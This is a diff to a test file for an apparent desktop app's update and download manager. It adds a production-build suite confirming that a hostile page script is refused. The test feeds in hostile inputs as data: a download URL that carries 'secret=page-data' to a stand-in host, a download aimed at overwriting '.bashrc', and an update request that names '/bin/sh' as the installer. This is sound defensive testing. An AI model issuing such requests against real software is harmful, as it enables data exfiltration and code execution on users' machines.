@@ -1,8 +1,9 @@
 // Page script in the window (no click) against the update and the downloads: it cannot have the
 // app fetch an address of its choice, run an installer on its own hash, write into the home
 // folder or the user's folders, plant a download record to delete or probe a file, or start
-// downloads without end. A hostile update host's endless installer stops at the size the proven
-// feed announces, and a 200 MB feed is refused at its bound: each with its log line, nothing on disk.
+// downloads without end, in a development build and in the production build. A hostile update
+// host's endless installer stops at the size the proven feed announces, and a 200 MB feed is
+// refused at its bound: each with its log line, nothing on disk.
 import { createHash } from 'node:crypto';
 import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
 import http from 'node:http';
@@ -14,6 +15,7 @@ import { NEWS_HOSTS } from '../../local-services/news/server';
 import { hostCertificate } from '../../local-services/tls/hostCertificate';
 import { localClusterApp, startNewsHost, useRun, type AppProcess, type RunningNewsHost } from './support';
 import { asPageScript, pageSettingsWrites } from './hostile-page-steps';
+import { buildProductionMain } from './production-build';
 
 const ANNOUNCED_SIZE = 4 * 1024 * 1024;
 
@@ -314,4 +316,46 @@ describe('a news host that serves a 200 MB feed', () => {
     const rss = /VmRSS:\s+(\d+) kB/.exec(readFileSync(`/proc/${app.pid}/status`, 'utf8'));
     expect(Number(rss?.[1]) * 1024).toBeLessThan(400 * 1024 * 1024);
   }, 90_000);
+});
+
+// The production build with the debugging socket the window checks connect through.
+describe('page script against the downloads in the production build', () => {
+  const run = useRun();
+  let app: AppProcess;
+  let elsewhere: Awaited<ReturnType<typeof endlessHost>>;
+
+  beforeAll(async () => {
+    elsewhere = await endlessHost();
+    writeFileSync(path.join(run.folders.home, '.bashrc'), '# the user own\n');
+    const main = await buildProductionMain('downloads', { bench: true });
+    app = await run.launch({ ...localClusterApp(), main });
+  }, 180_000);
+  afterAll(async () => {
+    await app?.stop();
+    elsewhere?.stop();
+  });
+
+  it('fetches, writes, installs and plants nothing', async () => {
+    for (const request of [
+      { fileUrl: `${elsewhere.base}/evil.bin?secret=page-data`, id: 'appUpdate' },
+      {
+        fileUrl: `${elsewhere.base}/x`,
+        id: 'x',
+        destinationDirectoryName: 'desktop',
+        options: { fileName: '.bashrc' },
+      },
+    ])
+      expect(await pageRequest(app, 'REQUEST_DOWNLOAD', request)).toMatchObject({ ok: false });
+    expect(
+      await pageRequest(app, 'MANAGE_APP_UPDATE', { filePath: '/bin/sh', hash: 'a'.repeat(64) }),
+    ).toMatchObject({
+      payload: { status: 'error' },
+    });
+    expect(
+      await pageSettingsWrites(app, [{ key: 'DOWNLOAD-MANAGER', id: 'planted', data: { info: {} } }]),
+    ).toEqual([false]);
+    expect(elsewhere.requests).toEqual([]);
+    expect(readFileSync(path.join(run.folders.home, '.bashrc'), 'utf8')).toBe('# the user own\n');
+    expect(filesUnder(path.join(run.folders.state, 'chain', 'Downloads'))).toEqual([]);
+  }, 60_000);
 });
